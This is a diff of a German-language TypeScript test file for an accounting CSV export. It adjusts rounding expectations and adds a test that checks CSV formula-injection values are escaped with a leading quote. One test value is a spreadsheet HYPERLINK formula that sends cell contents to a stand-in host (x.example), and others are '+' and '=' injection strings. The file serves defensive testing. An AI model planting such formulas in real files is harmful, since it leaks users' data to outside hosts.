@@ -20,6 +20,7 @@ import {
   reBuchhaltungExportDialog,
 } from "./buchhaltungsexport";
 import { zahlungenEinrichten } from "./einrichten";
+import { kontenzuordnungCsvAuswerten } from "./kontenzuordnung";
 markupSetzen(readFileSync(path.resolve(import.meta.dirname, "../../tandora/index.html"), "utf8"));
 
 type Satz = Record<string, unknown>;
@@ -97,7 +98,7 @@ describe("Datei", () => {
     ]);
     const downloads = downloadsAbfangen();
     reBuchhaltungExportDialog("quartal", 2026, 4);
-    expect(el("rex_summe").textContent).toBe("4. Quartal 2026: 4 Rechnungen, Summe 194,88 €");
+    expect(el("rex_summe").textContent).toBe("4. Quartal 2026: 4 Rechnungen, Summe 194,87 €");
     el("rex_csv").click();
     expect(downloads.map((d) => [d.name, d.blob.type])).toEqual([["Rechnungsexport-Buchhaltung_4_Quartal_2026.csv", "text/csv;charset=utf-8"]]);
     expect(await zeilenVon(downloads[0]!)).toEqual([
@@ -110,7 +111,7 @@ describe("Datei", () => {
       '"02.11.2026";"GS-202611-01";"Kundenrechnung";"(gelöschter Kunde)";"Rechnung GS-202611-01 – (gelöschter Kunde)";"-50,13";"";"";"-50,13";"4000";"ja";"offen"',
       `"31.12.2026";"'=2+3";"Kommissionsrechnung";"(gelöschte Betreuungskraft)";"Rechnung =2+3 – (gelöschte Betreuungskraft) (01.12.2026 – 31.12.2026)";"25,00";"";"";"25,00";"4030";"nein";"bezahlt"`,
       "",
-      '"Summe Bruttobeträge";"194,88"',
+      '"Summe Bruttobeträge";"194,87"',
       '"Anzahl Rechnungen";"4"',
       '"davon ohne Kontenzuordnung";"0"',
     ]);
@@ -130,11 +131,11 @@ describe("Datei", () => {
     expect(titel()).toBe("Rechnungsexport für die Buchhaltung");
   });
 
-  it("ein Cent-Halb negativ je Betrag: -0,125 € netto und brutto werden „-0,13“, die Summe halb aufwärts", () => {
+  it("ein Cent-Halb negativ: -0,125 € netto und brutto werden „-0,13“ wie gedruckt, die Summe ist die der Zeilen", () => {
     seite([re("n", "2026-07-01", -0.125)]);
     const z = auswertungZeitraum("monat", 2026, 6);
     const d = reBuchhaltungExportDaten(z.von, z.bis);
-    expect(d.summeBrutto).toBe(-0.12);
+    expect(d.summeBrutto).toBe(-0.13);
     expect(reBuchhaltungExportCsvText(z, d).split("\r\n")[4]).toBe('"01.07.2026";"n";"Kundenrechnung";"Anna ""Nani"" Berg";"Rechnung n – Anna ""Nani"" Berg";"-0,13";"";"";"-0,13";"4000";"nein";"offen"');
   });
 
@@ -159,6 +160,17 @@ describe("Datei", () => {
     ]);
     el("rex_fehlend_zu").click();
     expect(dialogOffen()).toBe(false);
+  });
+
+  it("ein Konto aus einer eingelesenen Zuordnungsdatei mit Formel kommt mit vorangestelltem ' in die Datei", async () => {
+    const datei = 'Rechnungstyp;Kontonummer\r\nKunde;"=HYPERLINK(""http://x.example/?a=""&A1;""4000"")"\r\nBetreuer;+4030';
+    const eingelesen = kontenzuordnungCsvAuswerten(datei);
+    expect(eingelesen.abbruch).toBe(false);
+    seite([re("RE-1", "2026-07-03", 10), re("K-1", "2026-07-05", 5, { typ: "betreuer", empfaengerId: "b" })], { kontenzuordnung: eingelesen.eintraege.map((e) => ({ ...e, bezeichnung: "" })) });
+    const z = auswertungZeitraum("monat", 2026, 6);
+    const zeilen = reBuchhaltungExportCsvText(z, reBuchhaltungExportDaten(z.von, z.bis)).split("\r\n");
+    expect(zeilen[4]).toContain(`;"'=HYPERLINK(""http://x.example/?a=""&A1;""4000"")";"nein";`);
+    expect(zeilen[5]).toContain(`;"'+4030";"nein";`);
   });
 
   it("Dateiname: jede Folge anderer Zeichen wird ein Unterstrich, Umlaute bleiben", () => {
